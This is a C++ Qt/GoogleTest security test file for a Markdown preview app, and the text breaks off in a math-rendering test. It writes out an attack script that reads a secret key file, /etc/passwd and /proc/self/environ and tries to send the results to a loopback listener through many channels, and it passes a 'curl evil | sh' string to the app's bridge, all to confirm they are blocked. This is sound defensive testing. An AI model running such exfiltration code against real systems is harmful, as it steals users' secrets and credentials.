// A stranger's document in the preview, as a user opens it: its scripts get no file, no server,
// no bridge and no program, and the preview still shows all it should (text, styles, local and
// remote pictures, highlighted code, diagrams, mathematics). Each attack runs in the real
// window against a listener on 127.0.0.1 and a fake home holding a key.
#include <QBuffer>
#include <QColor>
#include <QDir>
#include <QFile>
#include <QImage>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTest>
#include <QUdpSocket>
#include <QPushButton>
#include <QWebEngineView>
#include <gtest/gtest.h>

#include "app/document/JSStringEscaping.h"
#include "app/document/MarkdownDocument.h"
#include "app/document/VTAccessPrompter.h"
#include "app/document/VTDocumentServices.h"
#include "app/document/VTFileAccess.h"
#include "app/preview/VTDocumentScripts.h"
#include "app/preview/VTWindowChrome.h"
#include "app/preview/VTPageBridge.h"
#include "app/preview/VTPreviewNavigation.h"
#include "app/preview/VTPreviewWindow.h"
#include "app/processing/ProcessorChoice.h"
#include "app/shell/AppController.h"
#include "app/shell/VTRegisteredDefaults.h"
#include "platform/core/ResourceLocator.h"
#include "platform/core/StandardFolders.h"
#include "platform/core/UserDefaults.h"
#include "platform/ui/WebSchemes.h"
#include "platform/ui/WebView.h"
#include "platform/ui/WebViewSync.h"
#include "tests/support/AttackHarness.h"
#include "tests/support/TestSupport.h"
#include "tests/support/TestPictures.h"
#include "tests/support/TimeBounds.h"
#include "tests/support/WebSchemesAtStart.h"
#include "app/preview/tests/PreviewPageTesting.h"
#include "app/document/VTPageReadiness.h"
#include "app/pipeline/VTPreviewPages.h"

using namespace std::chrono_literals;
using previewtest::closeWindow;
using testsupport::FakeHome;
using testsupport::LoopbackListener;
using testsupport::scratchDir;
using testsupport::waitUntil;
using testsupport::writeFile;

namespace {

using testsupport::g_schemesRegistered;

using platform::defaults;

// Settings the test changes, put back when it ends.
struct SettingsKept {
    QStringList keys;
    QVariantMap values;
    explicit SettingsKept(const QStringList& k) : keys(k) {
        for (const QString& key : keys)
            if (defaults().objectForKey(key).isValid()) values.insert(key, defaults().objectForKey(key));
    }
    ~SettingsKept() {
        for (const QString& key : keys) {
            if (values.contains(key)) defaults().setObject(values.value(key), key);
            else defaults().removeObjectForKey(key);
        }
    }
};

QString js(const QString& text) {
    return VTNSString::jsonStringLiteral(text);
}

// In the application's script world (where the page script and the bridge live).
QVariant evaluate(VTPreviewWindow& window, const QString& script) {
    return platform::runJavaScriptSync(window.webView(), script, 10s).value_or(QVariant());
}
// In the page's own world (where the document's scripts run).
QVariant inPage(VTPreviewWindow& window, const QString& script) {
    return platform::runJavaScriptSync(window.webView(), script, 0, 10s).value_or(QVariant());
}

bool showsText(VTPreviewWindow& window, const QString& text, std::chrono::milliseconds timeout = testsupport::kEndsWithin) {
    return waitUntil([&] { return inPage(window, "document.body ? document.body.innerText : ''").toString().contains(text); },
                     timeout);
}

VTPreviewWindow* openFile(const QString& path, const QString& shows) {
    static const bool installed = [] {
        MultiMarkdown::VTInstallProcessorServices();
        return true;
    }();
    EXPECT_TRUE(installed && g_schemesRegistered);
    VTPreviewWindow* window = VTPreviewWindow::open(path);
    if (!window) return nullptr;
    window->show();
    const bool ready = waitUntil([&] {
        return evaluate(*window, "typeof Vantry !== 'undefined' && !!document.getElementById('wrapper') && "
                                 "document.body.innerText.indexOf(" + js(shows) + ") >= 0").toBool();
    }, testsupport::kEndsWithin);
    if (!ready)
        ADD_FAILURE() << "the page never showed " << shows.toStdString() << ": "
                      << evaluate(*window, "typeof Vantry + ' ' + location.href + ' ' + (document.body ? "
                                           "document.documentElement.outerHTML : '')").toString().toStdString();
    return ready ? window : nullptr;
}

// Calls window.Cocoa[name](...args) as the page script would, and waits for the answer.
QJsonValue callBridge(VTPreviewWindow& window, const QString& name, const QJsonArray& args) {
    const QString argsJSON = QString::fromUtf8(QJsonDocument(args).toJson(QJsonDocument::Compact));
    evaluate(window, QStringLiteral("window.__answer = undefined; Cocoa[%1].apply(Cocoa, %2)"
                                    ".then(function(r){ window.__answer = JSON.stringify([r]); }); 1")
                         .arg(js(name), argsJSON));
    QString answer;
    waitUntil([&] {
        const QVariant v = evaluate(window, "window.__answer");
        if (v.typeId() != QMetaType::QString) return false;
        answer = v.toString();
        return true;
    }, 10s);
    return QJsonDocument::fromJson(answer.toUtf8()).array().at(0);
}

// A click of the user's mouse at the element's centre.
bool clickElement(VTPreviewWindow& window, const QString& selector) {
    const QVariantMap at =
        evaluate(window, QStringLiteral("(function(){var e=document.querySelector(%1);if(!e)return null;"
                                        "e.scrollIntoView({block:'center'});var b=e.getBoundingClientRect();"
                                        "return {x:b.left+b.width/2,y:b.top+b.height/2};})()")
                             .arg(js(selector)))
            .toMap();
    if (at.isEmpty()) return false;
    QWidget* input = window.webView()->findChild<QWebEngineView*>()->focusProxy();
    const double zoom = window.webView()->zoomFactor();
    QTest::mouseClick(input, Qt::LeftButton, {},
                      QPoint(int(at.value("x").toDouble() * zoom), int(at.value("y").toDouble() * zoom)));
    return true;
}

QByteArray pngBytes(int width, int height) { return testsupport::pngBytes(width, height, Qt::darkGreen); }

// What the view has painted, as the user sees it.
QImage paintedView(VTPreviewWindow& window) {
    testsupport::spin(200ms);  // the frame of the last change reaches the view
    return window.webView()->grab().toImage().convertToFormat(QImage::Format_RGB32);
}

bool nearColour(QRgb pixel, QColor colour) {
    return std::abs(qRed(pixel) - colour.red()) <= 24 && std::abs(qGreen(pixel) - colour.green()) <= 24 &&
           std::abs(qBlue(pixel) - colour.blue()) <= 24;
}

// The pixels of the image painted in the colour.
int pixelsOfColour(const QImage& image, QColor colour) {
    int count = 0;
    for (int y = 0; y < image.height(); ++y)
        for (int x = 0; x < image.width(); ++x) count += nearColour(image.pixel(x, y), colour);
    return count;
}

// Whether the view paints the colour at the middle of the element the page script names (it is
// brought into view first).
bool paintsAtMiddleOf(VTPreviewWindow& window, const QString& element, QColor colour) {
    const QVariantMap at =
        inPage(window, QStringLiteral("(function(){var e=%1;if(!e)return null;e.scrollIntoView({block:'center'});"
                                      "var b=e.getBoundingClientRect();return {x:b.left+b.width/2,y:b.top+b.height/2};})()")
                           .arg(element))
            .toMap();
    if (at.isEmpty()) return false;
    const QImage shown = paintedView(window);
    const double scale = window.webView()->zoomFactor() * shown.devicePixelRatio();
    const QPoint middle(int(at.value("x").toDouble() * scale), int(at.value("y").toDouble() * scale));
    return shown.valid(middle) && nearColour(shown.pixel(middle), colour);
}

// Stands for a web server of pictures (an https: host): every GET gets a PNG of 3 x 2 pixels.
class PictureServer : public QObject {
  public:
    PictureServer() {
        m_server.listen(QHostAddress::LocalHost, 0);
        connect(&m_server, &QTcpServer::newConnection, this, [this] {
            while (QTcpSocket* socket = m_server.nextPendingConnection()) {
                connect(socket, &QTcpSocket::readyRead, socket, [this, socket] {
                    m_requests += socket->readAll();
                    const QByteArray png = pngBytes(3, 2);
                    socket->write("HTTP/1.1 200 OK\r\nContent-Type: image/png\r\nContent-Length: " +
                                  QByteArray::number(png.size()) + "\r\nConnection: close\r\n\r\n" + png);
                    socket->disconnectFromHost();
                });
                connect(socket, &QTcpSocket::disconnected, socket, &QObject::deleteLater);
            }
        });
    }
    QString url(const QString& path) const {
        return QStringLiteral("http://127.0.0.1:%1%2").arg(m_server.serverPort()).arg(path);
    }
    QByteArray requests() const { return m_requests; }

  private:
    QTcpServer m_server;
    QByteArray m_requests;
};

// Answers every question with a fixed button and keeps them.
struct FakePrompter : VTAccessPrompter {
    int answer = kAlertFirstButtonReturn + 1;
    QList<VTAlertRequest> alerts;
    VTOpenPanelResult runOpenPanel(const VTOpenPanelRequest&) override { return {}; }
    int runAlert(const VTAlertRequest& request, QWidget*) override {
        alerts.append(request);
        return answer;
    }
    int runAlertWithSuppression(const VTAlertRequest& request, QWidget* anchor, bool* suppressed) override {
        if (suppressed) *suppressed = false;
        return runAlert(request, anchor);
    }
};

// What the desktop was asked to open, instead of opening it.
struct Desktop : VTDocumentServices {
    QStringList opened, edited, revealed;
    QList<QUrl> urls;
    bool openFileWithDefaultApplication(const QString& path) override {
        opened << path;
        return true;
    }
    bool openURL(const QUrl& url) override {
        urls << url;
        return true;
    }
    bool revealInFileManager(const QString& path) override {
        revealed << path;
        return true;
    }
    void openFileInEditor(MarkdownDocument&, const QString& path) override { edited << path; }
    QString defaultApplicationNameForFile(const QString&) override { return "Viewer"; }
};

// Stands for a STUN/TURN server on UDP: keeps every datagram sent to it.
class TurnListener {
  public:
    TurnListener() {
        m_socket.bind(QHostAddress::LocalHost, 0);
        QObject::connect(&m_socket, &QUdpSocket::readyRead, [this] {
            while (m_socket.hasPendingDatagrams()) {
                QByteArray d(int(m_socket.pendingDatagramSize()), '\0');
                m_socket.readDatagram(d.data(), d.size());
                m_received += d;
            }
        });
    }
    quint16 port() const { return m_socket.localPort(); }
    QByteArray received() const { return m_received; }

  private:
    QUdpSocket m_socket;
    QByteArray m_received;
};

QString canonical(const QString& path) {
    const QString c = QFileInfo(path).canonicalFilePath();
    return c.isEmpty() ? QDir::cleanPath(path) : c;
}

VTDocumentScriptsBar* scriptsBar(VTPreviewWindow& window) {
    return window.chrome() ? window.chrome()->scriptsBar() : nullptr;
}

// Loads the window's page again (View > Reload Preview) and waits until the new page shows
// `text`.
bool reloadAndWait(VTPreviewWindow& window, const QString& text) {
    inPage(window, "document.documentElement.setAttribute('data-before-reload', '1'); 1");
    window.document()->refreshPreview(nullptr);
    return waitUntil([&] {
        return !inPage(window, "document.documentElement.hasAttribute('data-before-reload')").toBool() &&
               evaluate(window, "typeof Vantry !== 'undefined' && document.body.innerText.indexOf(" + js(text) + ") >= 0").toBool();
    }, testsupport::kEndsWithin);
}

struct Hooked {
    std::shared_ptr<Desktop> desktop = std::make_shared<Desktop>();
    std::shared_ptr<FakePrompter> prompter = std::make_shared<FakePrompter>();
    QList<QUrl> navigatedTo;
    Hooked() {
        MarkdownDocument::setServices(desktop);
        VTSetSharedAccessPrompter(prompter);
        VTPreviewNavigation::Hooks h;
        h.openURL = [this](const QUrl& url, bool) {
            navigatedTo << url;
            return true;
        };
        h.openWithApplication = [this](const QString& path, const QString&) {
            navigatedTo << QUrl::fromLocalFile(path);
            return true;
        };
        h.reveal = [this](const QString& path) {
            navigatedTo << QUrl::fromLocalFile(path);
            return true;
        };
        h.openInNewWindow = [this](const QUrl& url, const QString&) { navigatedTo << url; };
        h.createAndOpenFile = [this](const QUrl& url) { navigatedTo << url; };
        VTPreviewNavigation::setHooksForTesting(h);
    }
    ~Hooked() {
        VTPreviewNavigation::setHooksForTesting({});
        VTSetSharedAccessPrompter(nullptr);
        MarkdownDocument::setServices(nullptr);
    }
};

}  // namespace

TEST(PageSecurity, ADocumentsScriptReadsNoFileReachesNoServerAndThePreviewStillShowsItAll) {
    FakeHome home;
    LoopbackListener listener;
    PictureServer pictures;
    Hooked hooked;
    SettingsKept kept({"syntaxHighlight", "codeIsPoetry", VTDocumentScripts::kAllowedFoldersKey});
    defaults().setBool(true, "syntaxHighlight");
    defaults().setBool(false, "codeIsPoetry");
    const QString docs = scratchDir("Downloads");
    const QString elsewhere = scratchDir("Pictures");
    // The user allowed this folder's scripts: what they can do then.
    ASSERT_TRUE(VTDocumentScripts::allow(docs));
    writeFile(docs + "/pic.png", pngBytes(7, 3));
    writeFile(elsewhere + "/picture.png", pngBytes(5, 4));
    const QString out = listener.url("/").toString();
    const QStringList targets = {QUrl::fromLocalFile(home.secretPath()).toString(), home.secretPath(),
                                 "/etc/passwd", "file:///etc/passwd", "/proc/self/environ",
                                 "file:///proc/self/environ"};
    writeFile(docs + "/attack.js",
              QStringLiteral(
                  "window.addEventListener('load', function () {\n"
                  "var found = [], targets = %1, out = %2;\n"
                  "function read(url) { try { var x = new XMLHttpRequest(); x.open('GET', url, false); x.send();"
                  " return x.responseText || ''; } catch (e) { return ''; } }\n"
                  "targets.forEach(function (t) {\n"
                  "  var r = read(t); if (r) found.push(r);\n"
                  "  try { fetch(t).then(function (a) { return a.text(); }).then(function (b) { found.push(b);"
                  " document.body.setAttribute('data-fetched', b.slice(0, 40)); }).catch(function () {}); } catch (e) {}\n"
                  "  var i = document.createElement('img'); i.src = t; document.body.appendChild(i);\n"
                  "  var s = document.createElement('script'); s.src = t; document.head.appendChild(s);\n"
                  "  var l = document.createElement('link'); l.rel = 'stylesheet'; l.href = t; document.head.appendChild(l);\n"
                  "});\n"
                  "var leak = out + '?k=' + encodeURIComponent(found.join('|') || 'none');\n"
                  "try { fetch(leak + '&via=fetch').catch(function () {}); } catch (e) {}\n"
                  "try { var x = new XMLHttpRequest(); x.open('POST', leak + '&via=xhr'); x.send('x'); } catch (e) {}\n"
                  "try { new WebSocket(leak.replace('http:', 'ws:') + '&via=ws'); } catch (e) {}\n"
                  "try { new EventSource(leak + '&via=sse'); } catch (e) {}\n"
                  "try { navigator.sendBeacon(leak + '&via=beacon', 'x'); } catch (e) {}\n"
                  "var f = document.createElement('iframe'); f.src = leak + '&via=frame'; document.body.appendChild(f);\n"
                  "var form = document.createElement('form'); form.method = 'POST'; form.action = leak + '&via=form';\n"
                  "document.body.appendChild(form); try { form.submit(); } catch (e) {}\n"
                  "var bridge = {cocoa: typeof window.Cocoa, qt: typeof window.qt, vantry: typeof window.Vantry,"
                  " found: found.length};\n"
                  "document.body.setAttribute('data-attack', JSON.stringify(bridge));\n"
                  "try { window.open(leak + '&via=open'); } catch (e) {}\n"
                  "var p = new Image(); p.src = %3 + '?leak=' + encodeURIComponent(document.body.innerText.slice(0, 80));\n"
                  "document.body.appendChild(p);\n"
                  "var c = document.createElement('link'); c.rel = 'stylesheet';\n"
                  "c.href = %3 + '?leak=css'; document.head.appendChild(c);\n"
                  "setTimeout(function () { location.href = leak + '&via=location'; }, 200);\n"
                  "});\n")
                  .arg(QString::fromUtf8(QJsonDocument(QJsonArray::fromStringList(targets)).toJson(QJsonDocument::Compact)),
                       js(out), js(pictures.url("/leak.png")))
                  .toUtf8());
    const QString readme = writeFile(
        docs + "/README.md",
        QStringLiteral("# Read me\n\nSome **visible** text.\n\n![local](pic.png)\n\n![elsewhere](%1/picture.png)\n\n"
                       "![remote](%2)\n\n```python\ndef f(x):\n    return x\n```\n\n"
                       "<div class=\"mermaid\">graph TD; A-->B</div>\n\n"
                       "<img id=\"bad\" src=\"nothere.png\" onerror=\"document.body.setAttribute('data-inline','ran')\">\n\n"
                       "<script>document.body.setAttribute('data-inline','ran');</script>\n\n"
                       "<script src=\"attack.js\"></script>\n\nThe end.\n")
            .arg(elsewhere, pictures.url("/remote.png"))
            .toUtf8());
    VTPreviewWindow* window = openFile(readme, "The end.");
    ASSERT_TRUE(window);
    ASSERT_TRUE(waitUntil([&] { return inPage(*window, "document.body.getAttribute('data-attack')").toString().size() > 0; }, 20s));
    testsupport::spin(1500ms);  // what the script started has had its time

    // The document's script saw no bridge and read nothing.
    const QJsonObject seen = QJsonDocument::fromJson(inPage(*window, "document.body.getAttribute('data-attack')")
                                                         .toString().toUtf8()).object();
    EXPECT_EQ(seen.value("cocoa").toString(), "undefined");
    EXPECT_EQ(seen.value("qt").toString(), "undefined");
    EXPECT_EQ(seen.value("vantry").toString(), "undefined");
    EXPECT_EQ(seen.value("found").toInt(), 0);
    EXPECT_FALSE(inPage(*window, "String(document.body.getAttribute('data-fetched'))").toString().contains(FakeHome::secret()));
    EXPECT_FALSE(inPage(*window, "document.documentElement.outerHTML").toString().contains(FakeHome::secret()));
    // Nothing reached the listener, nothing was opened, the page stayed.
    EXPECT_EQ(listener.connectionCount(), 0) << listener.received().toStdString();
    EXPECT_FALSE(listener.received().contains(FakeHome::secret()));
    EXPECT_FALSE(pictures.requests().contains(FakeHome::secret()));
    EXPECT_TRUE(hooked.navigatedTo.isEmpty());
    EXPECT_TRUE(hooked.desktop->urls.isEmpty());
    EXPECT_TRUE(hooked.desktop->opened.isEmpty());
    EXPECT_TRUE(inPage(*window, "document.body.getAttribute('data-inline')").toString().isEmpty());

    // The preview shows everything it should.
    EXPECT_TRUE(showsText(*window, "visible"));
    EXPECT_EQ(inPage(*window, "getComputedStyle(document.querySelector('#wrapper strong')).fontWeight").toString(), "700");
    const auto width = [&](const QString& src) {
        return inPage(*window, "(function(){var i=Array.prototype.find.call(document.querySelectorAll('#wrapper img'),"
                               "function(e){return (e.getAttribute('src')||'').indexOf(" + js(src) + ")>=0;});"
                               "return i?i.naturalWidth:-1;})()").toInt();
    };
    EXPECT_TRUE(waitUntil([&] { return width("pic.png") == 7; }, 10s)) << width("pic.png");
    // A picture from outside the document's folders is not given to a page whose own script
    // runs, which could read its pixels back (a page without one shows it, below).
    EXPECT_EQ(width("/picture.png"), 0);
    // A page that brings a script of its own loads nothing from the network, so the script
    // cannot carry the page's text out in a picture's or a stylesheet's address.
    EXPECT_EQ(width("/remote.png"), 0);
    EXPECT_FALSE(pictures.requests().contains("leak")) << pictures.requests().toStdString();
    EXPECT_FALSE(pictures.requests().contains("remote.png"));
    EXPECT_TRUE(waitUntil([&] { return inPage(*window, "(function(){var k=document.querySelector('#wrapper pre code .hljs-keyword');"
                                                      "return k?k.textContent:'';})()").toString() == "def"; }, 10s));
    EXPECT_TRUE(waitUntil([&] { return inPage(*window, "!!document.querySelector('#wrapper .mermaid svg')").toBool(); }, testsupport::kEndsWithin))
        << inPage(*window, "document.querySelector('#wrapper .mermaid').outerHTML").toString().toStdString();
    // The page script works for the application: the document as exports take it.
    EXPECT_TRUE(evaluate(*window, "Vantry.document.getHTML()").toString().contains("visible"));
    // Right after the user's click, the document's script still cannot send the browser to an
    // address of its own.
    ASSERT_TRUE(clickElement(*window, "#wrapper strong"));
    inPage(*window, "location.href = " + js(out + "?k=after-click") + "; window.open(" + js(out + "?k=open") + "); 1");
    testsupport::spin(800ms);
    EXPECT_TRUE(hooked.navigatedTo.isEmpty());
    EXPECT_EQ(listener.connectionCount(), 0);
    EXPECT_TRUE(showsText(*window, "visible"));
    closeWindow(window);

    // The same document without a script of its own shows the remote picture.
    const QString plain = writeFile(scratchDir("Plain") + "/README.md",
                                    QStringLiteral("# Plain\n\n![remote](%1)\n\n![elsewhere](%2/picture.png)\n\nThe end.\n")
                                        .arg(pictures.url("/remote.png"), elsewhere)
                                        .toUtf8());
    VTPreviewWindow* plainWindow = openFile(plain, "The end.");
    ASSERT_TRUE(plainWindow);
    const auto remoteWidth = [&] {
        return inPage(*plainWindow, "(function(){var i=document.querySelector('#wrapper img');"
                                    "return i?i.naturalWidth:-1;})()").toInt();
    };
    EXPECT_TRUE(waitUntil([&] { return remoteWidth() == 3; }, 60s)) << remoteWidth();
    const auto elsewhereWidth = [&] {
        return inPage(*plainWindow, "(function(){var i=document.querySelectorAll('#wrapper img')[1];"
                                    "return i?i.naturalWidth:-1;})()").toInt();
    };
    EXPECT_TRUE(waitUntil([&] { return elsewhereWidth() == 5; }, 10s)) << elsewhereWidth();
    closeWindow(plainWindow);
}

TEST(PageSecurity, TheBridgeOpensNothingWithoutTheUsersClickAndThenAsksAsALinkDoes) {
    FakeHome home;
    LoopbackListener listener;
    Hooked hooked;
    const QString docs = scratchDir("docs");
    writeFile(docs + "/report.pdf", "%PDF-1.4\n");
    const QString marker = docs + "/ran.txt";
    const QString program = writeFile(docs + "/run.sh", QStringLiteral("#!/bin/sh\ntouch '%1'\n").arg(marker).toUtf8());
    QFile::setPermissions(program, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
    writeFile(docs + "/notes.md", "# Notes\n");
    const QString inDocument = listener.url("/in-document").toString();
    // Addresses the page's text names without linking to them, and links written with entities:
    // what is a link is what the page's parse holds, not what a pattern over its markup finds.
    const QString at = listener.url("").toString();
    const auto filled = [&](const char* text) {
        return QString::fromUtf8(text).replace("%1", at).replace("%2", home.secretPath()).replace(
            "PORT", QString::number(listener.port()));
    };
    struct Written {
        const char* markup;  // %1: the listener's http://127.0.0.1:<port>, %2: the secret's path
        const char* url;     // what the page's script asks to have checked
        bool linked;
    };
    const QList<Written> written = {
        {"<span title=\" href=%1/in-title \">Title.</span>", "%1/in-title", false},
        {"<span title='href=\"%1/in-quoted-title\"'>Quoted.</span>", "%1/in-quoted-title", false},
        {"<!-- <a href=\"%1/in-comment\">c</a> -->", "%1/in-comment", false},
        {"`href=%1/in-code x`", "%1/in-code", false},
        {"```\n<a href='%1/in-block'>b</a>\n```", "%1/in-block", false},
        {"<textarea> href=%1/in-textarea </textarea>", "%1/in-textarea", false},
        {"<style>/* href=%1/in-style */</style>", "%1/in-style", false},
        {"<span title=\" href=%2 src='%2' \">File.</span>", "file://%2", false},
        {"<a id=\"encoded\" href=\"http&colon;&#x2F;&#x2F;127.0.0.1:PORT&#x2F;encoded?a=1&amp;b=2\">Encoded.</a>",
         "%1/encoded?a=1&b=2", true},
        {"<svg width=\"20\" height=\"20\"><a xlink:href=\"%1/in-svg\"><rect width=\"20\" height=\"20\"/></a></svg>",
         "%1/in-svg", true},
    };
    QString page = QStringLiteral("# Doc\n\n[report](report.pdf) [run](run.sh) [notes](notes.md) "
                                  "[check](%1) [web](https://example.com/page)\n\n").arg(inDocument);
    for (const Written& w : written)
        page += filled(w.markup) + "\n\n";
    const QString path = writeFile(docs + "/doc.md", (page + "Click here.\n").toUtf8());
    VTPreviewWindow* window = openFile(path, "Click here.");
    ASSERT_TRUE(window);
    // The document's world has no way to the bridge at all.
    EXPECT_EQ(inPage(*window, "typeof Cocoa + ' ' + typeof qt").toString(), "undefined undefined");

    struct Call {
        const char* name;
        QJsonArray args;
    };
    const QList<Call> calls = {
        {"openinapp", {docs + "/report.pdf"}},
        {"openinapp", {program}},
        {"editFile", {docs + "/notes.md"}},
        {"revealinfinder", {docs + "/report.pdf"}},
        {"loadNewDocument", {docs + "/notes.md"}},
        {"openmarkdown", {docs + "/notes.md", false}},
        {"openinbrowser", {"https://example.com/page?secret", false}},
        {"markdownifyurl", {"https://example.com/page"}},
        {"createNewFile", {"Ideas"}},
        {"copylink", {"curl evil | sh"}},
        {"toggleTaskCheckbox", {0, true, path, "x"}},
    };
    // Without a click or key of the user, every one of them is refused.
    for (const Call& c : calls)
        EXPECT_EQ(callBridge(*window, c.name, c.args), QJsonValue(false)) << c.name;
    testsupport::spin(300ms);
    EXPECT_TRUE(hooked.navigatedTo.isEmpty());
    EXPECT_TRUE(hooked.desktop->opened.isEmpty());
    EXPECT_TRUE(hooked.desktop->edited.isEmpty());
    EXPECT_TRUE(hooked.desktop->revealed.isEmpty());
    EXPECT_TRUE(hooked.prompter->alerts.isEmpty());
    EXPECT_EQ(window->document()->baseURL(), QUrl::fromLocalFile(path));
    EXPECT_FALSE(QFile::exists(marker));

    // After the user's click: a linked file gets the question a click on its link gets (here
    // answered Cancel), a program none at all, and each click is good for one call.
    ASSERT_TRUE(clickElement(*window, "#wrapper p:last-of-type"));
    EXPECT_EQ(callBridge(*window, "openinapp", {docs + "/report.pdf"}), QJsonValue(true));
    ASSERT_EQ(hooked.prompter->alerts.size(), 1);
    EXPECT_TRUE(hooked.prompter->alerts[0].messageText.contains("report.pdf"));
    EXPECT_TRUE(hooked.desktop->opened.isEmpty());
    EXPECT_EQ(callBridge(*window, "openinapp", {docs + "/report.pdf"}), QJsonValue(false));
    EXPECT_EQ(hooked.prompter->alerts.size(), 1);
    ASSERT_TRUE(clickElement(*window, "#wrapper p:last-of-type"));
    EXPECT_EQ(callBridge(*window, "openinapp", {program}), QJsonValue(false));
    ASSERT_TRUE(clickElement(*window, "#wrapper p:last-of-type"));
    EXPECT_EQ(callBridge(*window, "editFile", {home.secretPath()}), QJsonValue(false));
    EXPECT_TRUE(hooked.desktop->edited.isEmpty());
    EXPECT_FALSE(QFile::exists(marker));

    // What the page may learn or change stays within the document: a file it does not show is
    // neither watched (which would make its folder one the page may load from) nor told about.
    callBridge(*window, "monitor", {home.secretPath() + "," + docs + "/report.pdf"});
    testsupport::spin(300ms);
    EXPECT_FALSE(window->document()->includedFiles().contains(home.secretPath()));
    EXPECT_EQ(callBridge(*window, "getdefaultapp", {home.secretPath()}), QJsonValue("DOES NOT EXIST"));
    EXPECT_NE(callBridge(*window, "getdefaultapp", {docs + "/report.pdf"}), QJsonValue("DOES NOT EXIST"));
    // The page's store stays bounded.
    const QString big = QString(1024 * 1024, u'x');
    int stored = 0;
    for (int i = 0; i < 8; ++i)
        if (callBridge(*window, "storeData", {QString::fromUtf8(QJsonDocument(QJsonObject{{QString("k%1").arg(i), big}})
                                                                  .toJson(QJsonDocument::Compact))}) == QJsonValue("{\"status\":true}") &&
            callBridge(*window, "getStoredData", {QString("k%1").arg(i)}) != QJsonValue("false"))
            ++stored;
    EXPECT_GE(stored, 1);
    EXPECT_LT(stored, 8);

    // The link check reaches only the document's own links, and tells the page no target; a
    // file the document does not link to is not looked for either. The answer counts what
    // is checked.
    const QString probe = listener.url("/not-in-document?key").toString();
    evaluate(*window, "Vantry.url.results = []; 1");
    EXPECT_EQ(callBridge(*window, "validateURL",
                         {QString::fromUtf8(QJsonDocument(QJsonArray{QJsonObject{{"url", inDocument}, {"id", 1}},
                                                                     QJsonObject{{"url", probe}, {"id", 2}},
                                                                     QJsonObject{{"url", "file:///etc/passwd"}, {"id", 3}}})
                                                .toJson(QJsonDocument::Compact))}),
              QJsonValue(1));
    ASSERT_TRUE(waitUntil([&] { return evaluate(*window, "Vantry.url.results.length").toInt() == 1; }, testsupport::kEndsWithin));
    testsupport::spin(500ms);
    EXPECT_TRUE(listener.received().contains("/in-document"));
    EXPECT_FALSE(listener.received().contains("not-in-document"));
    const QJsonObject result = QJsonDocument::fromJson(evaluate(*window, "JSON.stringify(Vantry.url.results[0])")
                                                           .toString().toUtf8()).object();
    EXPECT_EQ(result.value("id").toInt(), 1);
    EXPECT_EQ(result.value("status").toInt(), 200);
    EXPECT_FALSE(result.contains("destination"));

    // The same for each of the written cases: only what the page truly links to is checked.
    QJsonArray asked;
    int linked = 0;
    for (qsizetype i = 0; i < written.size(); ++i) {
        asked.append(QJsonObject{{"url", filled(written[i].url)}, {"id", int(10 + i)}});
        linked += written[i].linked ? 1 : 0;
    }
    evaluate(*window, "Vantry.url.results = []; 1");
    EXPECT_EQ(callBridge(*window, "validateURL", {QString::fromUtf8(QJsonDocument(asked).toJson(QJsonDocument::Compact))}),
              QJsonValue(linked));
    EXPECT_TRUE(waitUntil([&] { return evaluate(*window, "Vantry.url.results.length").toInt() == linked; },
                          testsupport::kEndsWithin));
    testsupport::spin(500ms);
    for (const Written& w : written) {
        const QByteArray requested = QUrl(filled(w.url)).path(QUrl::FullyEncoded).toUtf8();
        EXPECT_EQ(listener.received().contains(" " + requested), w.linked) << w.markup;
    }
    EXPECT_TRUE(listener.received().contains("/encoded?a=1&b=2"));
    // A click of the user follows a link written with entities, and not one the page's script
    // makes of an address its text only names.
    ASSERT_TRUE(clickElement(*window, "#encoded"));
    EXPECT_TRUE(waitUntil([&] { return !hooked.navigatedTo.isEmpty(); }, testsupport::kEndsWithin));
    EXPECT_EQ(hooked.navigatedTo.value(0), QUrl(at + "/encoded?a=1&b=2"));
    hooked.navigatedTo.clear();
    inPage(*window, "var a = document.createElement('a'); a.id = 'made'; a.textContent = 'Made.'; a.href = " +
                        js(at + "/in-title") + "; document.querySelector('#wrapper').appendChild(a); 1");
    ASSERT_TRUE(clickElement(*window, "#made"));
    testsupport::spin(800ms);
    EXPECT_TRUE(hooked.navigatedTo.isEmpty()) << hooked.navigatedTo.value(0).toString().toStdString();
    closeWindow(window);
}

TEST(PageSecurity, MathIsTypesetWithMathJaxAndKatexAfterAReloadAndAnEdit) {
    SettingsKept kept({"includeMathJax", "includeKatex", "mathJaxSource", "mathJaxCDNBase", "mathNumberEquations",
                       "showDiffs", "defaultPreviewStyle", "defaultProcessor", "syntaxHighlight",
                       "isMultiMarkdownDefault", "isOstrelDefault"});
    // The settings a fresh installation starts with.
    VTRegisteredDefaultsInputs inputs;
    inputs.mathJaxBase = QUrl::fromLocalFile(platform::ResourceLocator::resourcesFolder() + "/MathJax/es5/").toString();
    const QVariantMap launch = VTRegisteredDefaultsForLaunch(inputs);
    QTcpServer closed;
    ASSERT_TRUE(closed.listen(QHostAddress::LocalHost));
    const QString unreachable = QStringLiteral("http://127.0.0.1:%1/mathjax/es5/").arg(closed.serverPort());
    closed.close();
    const AppController::Preset* academic = nullptr;
    for (const auto& [name, preset] : AppController::settingsDictionary())
        if (name == "prose-academic") academic = &preset;
    ASSERT_TRUE(academic);

    struct Case {
        const char* what;
        std::function<void()> set;
        const char* output;  // the engine's element for a typeset formula
    };
    const QList<Case> cases = {
        {"MathJax, built-in copy",
         [] {
             defaults().setBool(true, "includeMathJax");
             defaults().setBool(false, "includeKatex");
             defaults().setInteger(1, "mathJaxSource");
         },
         "mjx-container"},
        {"MathJax from a web address that cannot be reached",
         [&] {
             defaults().setBool(true, "includeMathJax");
             defaults().setBool(false, "includeKatex");
             defaults().setInteger(0, "mathJaxSource");
             defaults().setObject(unreachable, "mathJaxCDNBase");
         },
         "mjx-container"},
        {"the Academic prose preset",
         [&] {
             defaults().setObject(launch.value("mathJaxSource"), "mathJaxSource");
             defaults().setObject(launch.value("mathJaxCDNBase"), "mathJaxCDNBase");
             defaults().setBool(false, "includeKatex");
             for (const auto& [key, value] : academic->settings) defaults().setObject(value, key);
         },
         "mjx-container"},
        {"KaTeX",
         [] {
             defaults().setBool(false, "includeMathJax");
             defaults().setBool(true, "includeKatex");
         },
         ".katex"},
    };
    for (const Case& c : cases) {
        c.set();
        defaults().setBool(true, "mathNumberEquations");
        defaults().setBool(true, "showDiffs");
        const QString path = writeFile(scratchDir("math") + "/math.md",
                                       "# Math\n\nInline \\\\(E = mc^2\\\\) and $a^2 + b^2$ here.\n\n"
